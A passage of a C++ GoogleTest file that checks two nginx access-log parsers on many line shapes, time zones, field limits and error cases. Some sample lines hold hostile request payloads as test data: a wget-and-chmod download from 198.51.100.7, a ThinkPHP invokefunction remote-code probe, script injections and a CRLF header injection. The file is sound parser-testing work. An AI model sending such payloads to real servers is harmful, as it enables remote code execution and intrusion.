#include "parse/line_parser.hpp"

#include <gtest/gtest.h>

#include "common/byte_text.hpp"
#include "parse/blank_text.hpp"
#include "reference_parser.hpp"

#include <unistd.h>

#include <array>
#include <cstdint>
#include <cstdio>
#include <cstring>
#include <regex>
#include <string>
#include <vector>

namespace {

using std::string_literals::operator""s;

struct Expected {
    std::string ip;
    std::string method;
    std::string url;
    int32_t status;
    int64_t bytes;
    LogTime time;
    std::string user_agent;
};

struct ParseCase {
    const char* name;
    std::string line;
    Expected want;
};

const LogTime OCT_10 = {10, 10, 2024, 13, 55, 36, 0};

std::string combined(const std::string& middle_request, const std::string& tail = " 200 612 \"-\" \"curl/8.0\"\n")
{
    return "203.0.113.5 - - [10/Oct/2024:13:55:36 +0000] \"" + middle_request + "\"" + tail;
}

const ParseCase parse_cases[] = {
    {"ordinary line",
     combined("GET /index.html HTTP/1.1"),
     {"203.0.113.5", "GET", "/index.html", 200, 612, OCT_10, "curl/8.0"}},
    {"no final line break",
     "203.0.113.5 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 612 \"-\" \"curl/8.0\"",
     {"203.0.113.5", "GET", "/", 200, 612, OCT_10, "curl/8.0"}},
    {"IPv6 address, leading blanks",
     "  2001:db8::1 - - [10/Oct/2024:13:55:36 +0000] \"HEAD /x HTTP/2.0\" 304 0 \"-\" \"-\"\n",
     {"2001:db8::1", "HEAD", "/x", 304, 0, OCT_10, "-"}},
    {"TLS handshake bytes are atypical",
     combined("\\x16\\x03\\x01\\x02\\x00\\x01", " 400 157 \"-\" \"-\"\n"),
     {"203.0.113.5", "ATYPICAL", "\\x16\\x03\\x01\\x02\\x00\\x01", 400, 157, OCT_10, "-"}},
    {"single dash request",
     combined("-", " 400 0 \"-\" \"-\"\n"),
     {"203.0.113.5", "ATYPICAL", "-", 400, 0, OCT_10, "-"}},
    {"empty request", combined("", " 400 0 \"-\" \"-\"\n"), {"203.0.113.5", "ATYPICAL", "", 400, 0, OCT_10, "-"}},
    {"method word with digits",
     combined("G3T / HTTP/1.1"),
     {"203.0.113.5", "ATYPICAL", "G3T / HTTP/1.1", 200, 612, OCT_10, "curl/8.0"}},
    {"method word of 11 letters",
     combined("PROPFINDXYZ / HTTP/1.1"),
     {"203.0.113.5", "ATYPICAL", "PROPFINDXYZ / HTTP/1.1", 200, 612, OCT_10, "curl/8.0"}},
    {"10-letter method kept whole",
     combined("MKCALENDAR /cal/ HTTP/1.1"),
     {"203.0.113.5", "MKCALENDAR", "/cal/", 200, 612, OCT_10, "curl/8.0"}},
    {"a method word alone", combined("GET"), {"203.0.113.5", "ATYPICAL", "GET", 200, 612, OCT_10, "curl/8.0"}},
    {"German month word falls back to January",
     "1.2.3.4 - - [10/Okt/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
     {"1.2.3.4", "GET", "/", 200, 1, {10, 1, 2024, 13, 55, 36, 0}, "a"}},
    {"four-letter month word zeroes the rest",
     "1.2.3.4 - - [10/Sept/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
     {"1.2.3.4", "GET", "/", 200, 1, {10, 9, 0, 0, 0, 0, 0}, "a"}},
    {"zone east",
     "1.2.3.4 - - [10/Oct/2024:13:55:36 +0200] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
     {"1.2.3.4", "GET", "/", 200, 1, {10, 10, 2024, 13, 55, 36, 120}, "a"}},
    {"zone west with minutes",
     "1.2.3.4 - - [10/Oct/2024:13:55:36 -0930] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
     {"1.2.3.4", "GET", "/", 200, 1, {10, 10, 2024, 13, 55, 36, -570}, "a"}},
    {"unreadable zone is 0",
     "1.2.3.4 - - [10/Oct/2024:13:55:36 +02] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
     {"1.2.3.4", "GET", "/", 200, 1, OCT_10, "a"}},
    {"missing zone is 0",
     "1.2.3.4 - - [10/Oct/2024:13:55:36] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
     {"1.2.3.4", "GET", "/", 200, 1, OCT_10, "a"}},
    {"user name with a blank",
     "127.0.0.1 - bob smith [22/Dec/2026:02:51:28 +0000] \"GET /secret/ HTTP/1.1\" 401 0 \"-\" \"a\"\n",
     {"127.0.0.1", "GET", "/secret/", 401, 0, {22, 12, 2026, 2, 51, 28, 0}, "a"}},
    {"user name with brackets",
     "127.0.0.1 - x] [y [22/Dec/2026:02:51:28 +0000] \"GET / HTTP/1.1\" 401 0 \"-\" \"a\"\n",
     {"127.0.0.1", "GET", "/", 401, 0, {22, 12, 2026, 2, 51, 28, 0}, "a"}},
    {"missing numbers read as 0",
     "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" \"-\" \"a\"\n",
     {"1.2.3.4", "GET", "/", 0, 0, OCT_10, "a"}},
    {"size over 2 GiB",
     combined("GET /big.iso HTTP/1.1", " 200 3221225472 \"-\" \"a\"\n"),
     {"203.0.113.5", "GET", "/big.iso", 200, 3221225472, OCT_10, "a"}},
    {"oversized numbers saturate",
     combined("GET / HTTP/1.1", " 99999999999 99999999999999999999999 \"-\" \"a\"\n"),
     {"203.0.113.5", "GET", "/", INT32_MAX, INT64_MAX, OCT_10, "a"}},
    {"user agent with commas and escaped quote",
     combined("GET / HTTP/1.1", " 200 5 \"https://example.com/\" \"Mozilla/5.0 (KHTML, like Gecko) \\x22q\\x22\"\n"),
     {"203.0.113.5", "GET", "/", 200, 5, OCT_10, "Mozilla/5.0 (KHTML, like Gecko) \\x22q\\x22"}},
    {"unclosed user agent runs to the end",
     combined("GET / HTTP/1.1", " 200 5 \"-\" \"abc\n"),
     {"203.0.113.5", "GET", "/", 200, 5, OCT_10, "abc\n"}},
    {"NUL bytes are data",
     "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"GET /a\0b HTTP/1.1\" 200 1 \"-\" \"x\0y\"\n"s,
     {"1.2.3.4", "GET", "/a\0b"s, 200, 1, OCT_10, "x\0y"s}},
    {"CR-LF line end",
     "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\r\n",
     {"1.2.3.4", "GET", "/", 200, 1, OCT_10, "a"}},

    // Words of a request: method, target, and an HTTP protocol when there are more than two.
    {"method and target only", combined("GET /only"), {"203.0.113.5", "GET", "/only", 200, 612, OCT_10, "curl/8.0"}},
    {"runs of blanks and a last word that is no HTTP protocol",
     combined("GET  /x   FOO/1.0"),
     {"203.0.113.5", "ATYPICAL", "GET  /x   FOO/1.0", 200, 612, OCT_10, "curl/8.0"}},
    {"blank after the protocol",
     combined("GET /x HTTP/2.0 "),
     {"203.0.113.5", "GET", "/x", 200, 612, OCT_10, "curl/8.0"}},
    {"method and a blank only", combined("GET "), {"203.0.113.5", "ATYPICAL", "GET ", 200, 612, OCT_10, "curl/8.0"}},
    {"four words",
     combined("GET /x HTTP/1.1 extra", " 400 0 \"-\" \"-\"\n"),
     {"203.0.113.5", "ATYPICAL", "GET /x HTTP/1.1 extra", 400, 0, OCT_10, "-"}},
    {"payload split by blanks, protocol last",
     combined("GET /?q=<script> alert(1) HTTP/1.1", " 400 0 \"-\" \"-\"\n"),
     {"203.0.113.5", "GET", "/?q=<script> alert(1)", 400, 0, OCT_10, "-"}},
    {"third word is no protocol",
     combined("GET / <script>alert(1)</script>", " 400 0 \"-\" \"-\"\n"),
     {"203.0.113.5", "ATYPICAL", "GET / <script>alert(1)</script>", 400, 0, OCT_10, "-"}},
    {"injected header as nginx escapes it",
     combined("GET /x HTTP/1.1\\x0D\\x0AHost:evil", " 400 0 \"-\" \"-\"\n"),
     {"203.0.113.5", "ATYPICAL", "GET /x HTTP/1.1\\x0D\\x0AHost:evil", 400, 0, OCT_10, "-"}},
    {"shell payload after the protocol",
     combined("GET /x HTTP/1.1 wget http://198.51.100.7/a; chmod 777 a", " 400 0 \"-\" \"-\"\n"),
     {"203.0.113.5", "ATYPICAL", "GET /x HTTP/1.1 wget http://198.51.100.7/a; chmod 777 a", 400, 0, OCT_10, "-"}},
    {"leading blank in the request",
     combined(" GET / HTTP/1.1"),
     {"203.0.113.5", "ATYPICAL", " GET / HTTP/1.1", 200, 612, OCT_10, "curl/8.0"}},
    {"a tab after the method is passed over",
     combined("GET \t/x HTTP/1.1"),
     {"203.0.113.5", "GET", "/x", 200, 612, OCT_10, "curl/8.0"}},
    {"brackets in the target and the agent",
     combined("GET /index.php?id[]=1 HTTP/1.1", " 200 5 \"-\" \"Mozilla/5.0 (iPhone) [FBAN/FBIOS;FBAV/450.0]\"\n"),
     {"203.0.113.5", "GET", "/index.php?id[]=1", 200, 5, OCT_10, "Mozilla/5.0 (iPhone) [FBAN/FBIOS;FBAV/450.0]"}},

    // The user field: brackets and blanks only after the "-" ident.
    {"three dashes before the time",
     "1.2.3.4 - - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
     {"1.2.3.4", "GET", "/", 200, 1, OCT_10, "a"}},
    {"ident and user by the token rule",
     "1.2.3.4 ident frank [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
     {"1.2.3.4", "GET", "/", 200, 1, OCT_10, "a"}},

    // Leading zeros count for nothing; only the value decides saturation.
    {"leading zeros in status and bytes",
     combined("GET / HTTP/1.1", " 000000000000000000000404 0000000000000000000000000000612 \"-\" \"a\"\n"),
     {"203.0.113.5", "GET", "/", 404, 612, OCT_10, "a"}},
    {"largest values with leading zeros",
     combined("GET / HTTP/1.1", " 0000000000000002147483646 0000009223372036854775806 \"-\" \"a\"\n"),
     {"203.0.113.5", "GET", "/", INT32_MAX - 1, INT64_MAX - 1, OCT_10, "a"}},
    {"one past the largest values",
     combined("GET / HTTP/1.1", " 2147483648 9223372036854775808 \"-\" \"a\"\n"),
     {"203.0.113.5", "GET", "/", INT32_MAX, INT64_MAX, OCT_10, "a"}},
    {"leading zeros in the time fields",
     "1.2.3.4 - - [00000000000000000000010/Oct/000000000000000000002024:0000000000000000000013:"
     "000000000000000000000055:0000000000000000000036 +0100] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
     {"1.2.3.4", "GET", "/", 200, 1, {10, 10, 2024, 13, 55, 36, 60}, "a"}},

    // The zone: exactly four digits after the sign, HH <= 23, MM <= 59.
    {"zone hour 24",
     "1.2.3.4 - - [10/Oct/2024:13:55:36 +2400] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
     {"1.2.3.4", "GET", "/", 200, 1, OCT_10, "a"}},
    {"zone minute 60",
     "1.2.3.4 - - [10/Oct/2024:13:55:36 +0060] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
     {"1.2.3.4", "GET", "/", 200, 1, OCT_10, "a"}},
    {"zone of five digits",
     "1.2.3.4 - - [10/Oct/2024:13:55:36 +12345] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
     {"1.2.3.4", "GET", "/", 200, 1, OCT_10, "a"}},
    {"largest zone",
     "1.2.3.4 - - [10/Oct/2024:13:55:36 -2359] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
     {"1.2.3.4", "GET", "/", 200, 1, {10, 10, 2024, 13, 55, 36, -1439}, "a"}},
    {"a digit after the seconds",
     "1.2.3.4 - - [10/Oct/2024:13:55:361 +0100] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
     {"1.2.3.4", "GET", "/", 200, 1, {10, 10, 2024, 13, 55, 361, 60}, "a"}},
};

using LineParser = ParseOutcome (*)(std::string_view, ParsedLine&);

const struct {
    const char* name;
    LineParser parse;
} parsers[] = {{"fast", parse_line_fields}, {"reference", reference_parse_line}};

TEST(ParseLineFields, ReadsEachShapeOfLine)
{
    for (const auto& parser : parsers) {
        SCOPED_TRACE(parser.name);
        for (const ParseCase& c : parse_cases) {
            ParsedLine got{};
            ASSERT_EQ(parser.parse(c.line, got), PARSE_OK) << c.name;
            EXPECT_EQ(got.ip_address, c.want.ip) << c.name;
            EXPECT_EQ(got.method, c.want.method) << c.name;
            EXPECT_EQ(got.url_path, c.want.url) << c.name;
            EXPECT_EQ(got.status_code, c.want.status) << c.name;
            EXPECT_EQ(got.bytes_sent, c.want.bytes) << c.name;
            EXPECT_EQ(got.user_agent, c.want.user_agent) << c.name;
            const LogTime& t = got.time;
            const LogTime& w = c.want.time;
            EXPECT_EQ((std::array{t.day, t.month, t.year, t.hour, t.minute, t.second, t.utc_offset_minutes}),
                      (std::array{w.day, w.month, w.year, w.hour, w.minute, w.second, w.utc_offset_minutes}))
                << c.name;
        }
    }
}

// The request alone: what becomes method, target and protocol.
TEST(ParseLineFields, SplitsTheRequestAsNginxDoes)
{
    static const struct {
        const char* name;
        std::string request;
        std::string method;
        std::string url;
        std::string protocol;
    } cases[] = {
        {"two words", "GET /only", "GET", "/only", ""},
        {"two words and blanks after them", "GET /only  ", "GET", "/only", ""},
        {"protocol last", "GET /index.html HTTP/1.1", "GET", "/index.html", "HTTP/1.1"},
        {"blanks inside the target", "GET /a b  c HTTP/1.0", "GET", "/a b  c", "HTTP/1.0"},
        {"remote-code probe with quotes and semicolons",
         "GET /index.php?s=/Index/\\think\\app/invokefunction&vars[1][]= 'wget http://198.51.100.7/x ; chmod 777 x' "
         "HTTP/1.1",
         "GET", "/index.php?s=/Index/\\think\\app/invokefunction&vars[1][]= 'wget http://198.51.100.7/x ; chmod 777 x'",
         "HTTP/1.1"},
        {"runs of blanks around the target", "GET   /x    HTTP/2.0", "GET", "/x", "HTTP/2.0"},
        {"blank after the protocol", "GET /x HTTP/1.1 ", "GET", "/x", "HTTP/1.1"},
        {"a method word alone", "GET", "ATYPICAL", "GET", ""},
        {"a method word and blanks", "GET  ", "ATYPICAL", "GET  ", ""},
        {"method and protocol, no target", "GET HTTP/1.1", "GET", "", "HTTP/1.1"},
        {"tab after the method", "GET \t/x HTTP/1.1", "GET", "/x", "HTTP/1.1"},
        {"blanks and tabs after the method", "GET \t \t/a b HTTP/1.1", "GET", "/a b", "HTTP/1.1"},
        {"only tabs between method and protocol", "GET \t HTTP/1.1", "GET", "", "HTTP/1.1"},
        {"tab before the protocol stays in the target", "GET /x\t HTTP/1.1", "GET", "/x\t", "HTTP/1.1"},
        {"tab glued to the protocol", "GET /x \tHTTP/1.1", "ATYPICAL", "GET /x \tHTTP/1.1", ""},
        {"two words, a tab in the second", "GET /x\tHTTP/1.1", "GET", "/x\tHTTP/1.1", ""},
        {"two words, a tab after the method", "GET \t/x", "GET", "/x", ""},
        {"HTTP/ and one number", "GET /x HTTP/3", "GET", "/x", "HTTP/3"},
        {"HTTP/ and long numbers", "GET /x HTTP/10.123", "GET", "/x", "HTTP/10.123"},
        {"10-letter method", "MKCALENDAR /cal/ HTTP/1.1", "MKCALENDAR", "/cal/", "HTTP/1.1"},
        // Nothing of these is dropped.
        {"non-HTTP last word", "GET /x FOO/1.0", "ATYPICAL", "GET /x FOO/1.0", ""},
        {"three words, no protocol", "GET /a b", "ATYPICAL", "GET /a b", ""},
        {"protocol in lower case", "GET /x http/1.1", "ATYPICAL", "GET /x http/1.1", ""},
        {"protocol ending in a dot", "GET /x HTTP/1.", "ATYPICAL", "GET /x HTTP/1.", ""},
        {"protocol without a number", "GET /x HTTP/", "ATYPICAL", "GET /x HTTP/", ""},
        {"protocol with a letter after it", "GET /x HTTP/1.1x", "ATYPICAL", "GET /x HTTP/1.1x", ""},
        {"protocol with a third number", "GET /x HTTP/1.1.1", "ATYPICAL", "GET /x HTTP/1.1.1", ""},
        {"words after the protocol", "GET /x HTTP/1.1 extra", "ATYPICAL", "GET /x HTTP/1.1 extra", ""},
        {"tab glued to the method", "GET\t/x HTTP/1.1", "ATYPICAL", "GET\t/x HTTP/1.1", ""},
        {"blank before the method", " GET /x HTTP/1.1", "ATYPICAL", " GET /x HTTP/1.1", ""},
        {"method word with digits", "G3T /x HTTP/1.1", "ATYPICAL", "G3T /x HTTP/1.1", ""},
        {"11 letters", "PROPFINDXYZ /x", "ATYPICAL", "PROPFINDXYZ /x", ""},
        {"a protocol alone", "HTTP/1.1", "ATYPICAL", "HTTP/1.1", ""},
        {"empty", "", "ATYPICAL", "", ""},
    };
    for (const auto& parser : parsers) {
        SCOPED_TRACE(parser.name);
        for (const auto& c : cases) {
            const std::string line = combined(c.request);  // the views point into it
            ParsedLine got{};
            ASSERT_EQ(parser.parse(line, got), PARSE_OK) << c.name;
            EXPECT_EQ(got.method, c.method) << c.name;
            EXPECT_EQ(got.url_path, c.url) << c.name;
            EXPECT_EQ(got.protocol, c.protocol) << c.name;
            EXPECT_EQ(got.status_code, 200) << c.name << ": the request ends at its closing quote";
        }
    }
    // The split alone, as a format's $request gets it: the same words, views into the
    // request's own text, no other field touched.
    static const struct {
        const char* name;
        void (*split)(std::string_view, ParsedLine&);
    } splitters[] = {{"split_request", split_request}, {"reference", reference_split_request}};
    for (const auto& splitter : splitters) {
        SCOPED_TRACE(splitter.name);
        for (const auto& c : cases) {
            ParsedLine got{};
            got.user_agent = "kept";
            splitter.split(c.request, got);
            EXPECT_EQ(got.method, c.method) << c.name;
            EXPECT_EQ(got.url_path, c.url) << c.name;
            EXPECT_EQ(got.protocol, c.protocol) << c.name;
            EXPECT_EQ(got.user_agent, "kept") << c.name;
            if (!got.url_path.empty() && c.method != "ATYPICAL") {
                EXPECT_EQ(got.url_path.data(), c.request.data() + c.request.find(c.url)) << c.name;
            }
        }
    }
}

// The fields only the extended export writes, on the user field, the referrer and what
// follows the agent.
TEST(ParseLineFields, ReadsUserReferrerAndForwardedFor)
{
    static const struct {
        const char* name;
        std::string line;
        std::string user;
        std::string referrer;
        std::string forwarded;
    } cases[] = {
        {"combined format, dashes",
         "203.0.113.5 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n", "-", "-", ""},
        {"main format",
         "10.0.0.2 - alice [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"https://example.com/a?b=1\" \"a\" "
         "\"198.51.100.7\"\n",
         "alice", "https://example.com/a?b=1", "198.51.100.7"},
        {"main format without a forwarded address",
         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\" \"-\"\n", "-", "-", "-"},
        {"a chain of addresses",
         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\" \"198.51.100.7, 10.0.0.9\"\n",
         "-", "-", "198.51.100.7, 10.0.0.9"},
        {"empty fields", "10.0.0.2 - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"\" \"a\" \"\"\n", "", "",
         ""},
        {"request time after the forwarded address",
         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\" \"198.51.100.7\" 0.004\n", "-",
         "-", "198.51.100.7"},
        {"request time instead of a forwarded address",
         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\" 0.004\n", "-", "-", ""},
        {"request time before a quoted field",
         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\" 0.004 \"198.51.100.7\"\n", "-",
         "-", "198.51.100.7"},
        {"forwarded field cut short runs to the end",
         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\" \"198.51\n", "-", "-",
         "198.51\n"},
        {"agent without its closing quote has nothing after it",
         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a b\n", "-", "-", ""},
        {"commas and escaped quotes as nginx writes them",
         "10.0.0.2 - a,b\\x22c [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 "
         "\"https://x/?a=1,2&q=\\x22y\\x22\" "
         "\"a\" \"1.2.3.4, \\x225.6.7.8\"\n",
         "a,b\\x22c", "https://x/?a=1,2&q=\\x22y\\x22", "1.2.3.4, \\x225.6.7.8"},
        {"a quote in a forged user token",
         "10.0.0.2 - a\"b [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n", "a\"b", "-", ""},
        {"user name with blanks and brackets",
         "10.0.0.2 - bob [x] smith [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
         "bob [x] smith", "-", ""},
        {"blanks and tabs before the time are no part of the user",
         "10.0.0.2 - bob \t [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n", "bob", "-", ""},
        {"user after an ident other than a dash",
         "10.0.0.2 ident frank [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n", "frank", "-", ""},
        {"CR-LF line end",
         "10.0.0.2 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\" \"1.2.3.4\"\r\n", "-", "-",
         "1.2.3.4"},
    };
    for (const auto& parser : parsers) {
        SCOPED_TRACE(parser.name);
        for (const auto& c : cases) {
            ParsedLine got{};
            ASSERT_EQ(parser.parse(c.line, got), PARSE_OK) << c.name;
            EXPECT_EQ(got.remote_user, c.user) << c.name;
            EXPECT_EQ(got.referrer, c.referrer) << c.name;
            EXPECT_EQ(got.forwarded_for, c.forwarded) << c.name;
            EXPECT_EQ(got.status_code, 200) << c.name;
        }
    }
}

TEST(ParseLineFields, CutsLongFieldsAtTheirLimits)
{
    std::string long_url = "/" + std::string(10000, 'a');
    std::string long_agent(300, 'b');
    std::string long_ip(60, '1');
    std::string long_user(300, 'u');
    std::string long_referrer = "https://" + std::string(9000, 'r');
    std::string long_forwarded(300, 'f');
    std::string line = long_ip + " - " + long_user + " [10/Oct/2024:13:55:36 +0000] \"GET " + long_url +
                       " HTTP/1.1\" 200 1 \"" + long_referrer + "\" \"" + long_agent + "\" \"" + long_forwarded +
                       "\" 0.002\n";
    // Blanks inside a long target: still typical with the protocol last.
    std::string long_words = "/?q=" + std::string(5000, 'w') + " " + std::string(5000, 'x');
    std::string words_then_protocol =
        "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"POST  " + long_words + "  HTTP/2.0\" 200 1 \"-\" \"a\"\n";
    std::string atypical =
        "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"" + std::string(9000, '\\') + "\" 400 1 \"-\" \"a\"\n";
    // Whether a request is typical is decided on all of it, not on the part that is kept.
    std::string cut_then_payload =
        "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"GET " + long_url + " HTTP/1.1 extra\" 400 1 \"-\" \"a\"\n";
    for (const auto& parser : parsers) {
        SCOPED_TRACE(parser.name);
        ParsedLine got{};
        ASSERT_EQ(parser.parse(line, got), PARSE_OK);
        EXPECT_EQ(got.method, "GET") << "a long target is still typical";
        EXPECT_EQ(got.url_path, long_url.substr(0, URL_PATH_MAX));
        EXPECT_EQ(got.user_agent, long_agent.substr(0, USER_AGENT_MAX));
        EXPECT_EQ(got.ip_address, long_ip.substr(0, IP_ADDRESS_MAX));
        EXPECT_EQ(got.status_code, 200) << "the cut URL's rest is passed over up to the closing quote";
        EXPECT_EQ(got.protocol, "HTTP/1.1");
        EXPECT_EQ(got.remote_user, long_user.substr(0, REMOTE_USER_MAX));
        EXPECT_EQ(got.referrer, long_referrer.substr(0, REFERRER_MAX));
        EXPECT_EQ(got.forwarded_for, long_forwarded.substr(0, FORWARDED_FOR_MAX));

        ASSERT_EQ(parser.parse(words_then_protocol, got), PARSE_OK);
        EXPECT_EQ(got.method, "POST");
        EXPECT_EQ(got.url_path, long_words.substr(0, URL_PATH_MAX));
        EXPECT_EQ(got.protocol, "HTTP/2.0");

        ASSERT_EQ(parser.parse(atypical, got), PARSE_OK);
        EXPECT_EQ(got.url_path.size(), URL_PATH_MAX);
        EXPECT_EQ(got.status_code, 400);

        ASSERT_EQ(parser.parse(cut_then_payload, got), PARSE_OK);
        EXPECT_EQ(got.method, "ATYPICAL");
        EXPECT_EQ(got.url_path, ("GET " + long_url).substr(0, URL_PATH_MAX));
        EXPECT_EQ(got.status_code, 400);
    }
}

TEST(ParseLineFields, ReportsWhichCheckFailed)
{
    static const struct {
        const char* name;
        std::string line;
        ParseOutcome want;
    } cases[] = {
        {"blank line", "\n", PARSE_TIMESTAMP_ERROR},
        {"empty text", "", PARSE_TIMESTAMP_ERROR},
        {"no bracket", "1.2.3.4 - - 10/Oct/2024:13:55:36 +0000 \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
         PARSE_TIMESTAMP_ERROR},
        {"only quotes", "\"\"\"\"\"\"\n", PARSE_TIMESTAMP_ERROR},
        {"no request quote", "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] GET / HTTP/1.1 200 1 \"-\" \"a\"\n",
         PARSE_METHOD_ERROR},
        {"common format ends after bytes", "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1\n",
         PARSE_REFERRER_ERROR},
        {"no user agent", "1.2.3.4 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\"\n",
         PARSE_USER_AGENT_ERROR},
        // A field before the client address must not load with the wrong address.
        {"host before the address",
         "54.180.153.215 185.234.216.24 - - [02/Apr/2019:06:28:41 +0000] \"GET / HTTP/1.1\" 403 208 \"-\" "
         "\"Mozilla/5.0 zgrab/0.x\" 8080\n",
         PARSE_TIMESTAMP_ERROR},
        {"virtual host before the address",
         "www.example.com:443 192.0.2.7 - - [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
         PARSE_TIMESTAMP_ERROR},
        {"blank in the user after an ident",
         "1.2.3.4 ident bob smith [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n",
         PARSE_TIMESTAMP_ERROR},
        {"dash ident glued to the user",
         "1.2.3.4 -bob [10/Oct/2024:13:55:36 +0000] \"GET / HTTP/1.1\" 200 1 \"-\" \"a\"\n", PARSE_TIMESTAMP_ERROR},
    };
    for (const auto& parser : parsers) {
        for (const auto& c : cases) {
            ParsedLine got{};
            EXPECT_EQ(parser.parse(c.line, got), c.want) << parser.name << ": " << c.name;
        }
    }
}

// ---------------------------------------------------------------------------
// The fast parser against its plain twin, on lines built to sit on the edges of the
// fast paths: the 16-byte scans, the fixed-position time shape, the digit loops.

struct LineParts {
    std::string ip = "203.0.113.5";
    std::string ident = "-";
    std::string user = "-";
    std::string time = "10/Oct/2024:13:55:36";
    std::string zone = " +0000";  // everything between the seconds and ']'
    std::string method = "GET";
    std::string target = "/index.html";
    std::string protocol = " HTTP/1.1";  // everything between the target and the quote
    std::string status = "200";
    std::string bytes = "612";
    std::string referrer = "-";
    std::string agent = "curl/8.0";
    std::string tail = " \"198.51.100.7\"";  // everything after the agent's closing quote

    std::string line() const
    {
        return ip + " " + ident + " " + user + " [" + time + zone + "] \"" + method + " " + target + protocol + "\" " +
               status + " " + bytes + " \"" + referrer + "\" \"" + agent + "\"" + tail + "\n";
    }
};

struct EdgeLine {
    std::string name;
    std::string line;
};

using PartsField = std::string LineParts::*;

const struct {
    const char* name;
    PartsField field;
    char fill;
} parts_fields[] = {
    {"ip", &LineParts::ip, '1'},         {"ident", &LineParts::ident, 'i'},       {"user", &LineParts::user, 'u'},
    {"time", &LineParts::time, '1'},     {"zone", &LineParts::zone, '0'},         {"method", &LineParts::method, 'G'},
    {"target", &LineParts::target, 't'}, {"protocol", &LineParts::protocol, 'P'}, {"status", &LineParts::status, '2'},
    {"bytes", &LineParts::bytes, '6'},   {"referrer", &LineParts::referrer, 'r'}, {"agent", &LineParts::agent, 'a'},
    {"tail", &LineParts::tail, 'f'},
};

void add(std::vector<EdgeLine>& lines, std::string name, const LineParts& parts)
{
    lines.push_back({std::move(name), parts.line()});
}

void add_with(std::vector<EdgeLine>& lines, const std::string& name, PartsField field, const std::string& value)
{
    LineParts parts;
    parts.*field = value;
    add(lines, name + " = \"" + value + "\"", parts);
}

// Each delimiter the scans look for, at the offsets around a 16-byte step, in every field.
void add_delimiters(std::vector<EdgeLine>& lines)
{
    static const char delimiters[] = {'"', ' ', '[', ']', '\t'};
    static const size_t offsets[] = {0, 1, 15, 16, 17, 31, 32, 33, 47, 48};
    for (const auto& f : parts_fields)
        for (char d : delimiters)
            for (size_t at : offsets) {
                add_with(lines, f.name, f.field, std::string(at, f.fill) + d + std::string(20, f.fill));
                // The same delimiter at that offset of the field as it usually starts.
                std::string usual = LineParts{}.*f.field + std::string(48, f.fill);
                usual[at] = d;
                add_with(lines, f.name, f.field, usual);
            }
}

// Fields of every length around the scan widths, so each delimiter after them falls on
// every position of a 16-byte step.
void add_lengths(std::vector<EdgeLine>& lines)
{
    for (const auto& f : parts_fields)
        for (size_t n = 1; n <= 50; n++)
            add_with(lines, f.name, f.field, std::string(n, f.fill));
    for (size_t n : {URL_PATH_MAX - 1, URL_PATH_MAX, URL_PATH_MAX + 1}) {
        add_with(lines, "target", &LineParts::target, "/" + std::string(n - 1, 't'));
        LineParts parts;
        parts.target = "/" + std::string(n - 1, 't');
        parts.protocol = " HTTP/1.1 extra";
        add(lines, "cut target, then a fourth word", parts);
    }
    for (size_t n : {USER_AGENT_MAX - 1, USER_AGENT_MAX, USER_AGENT_MAX + 1})
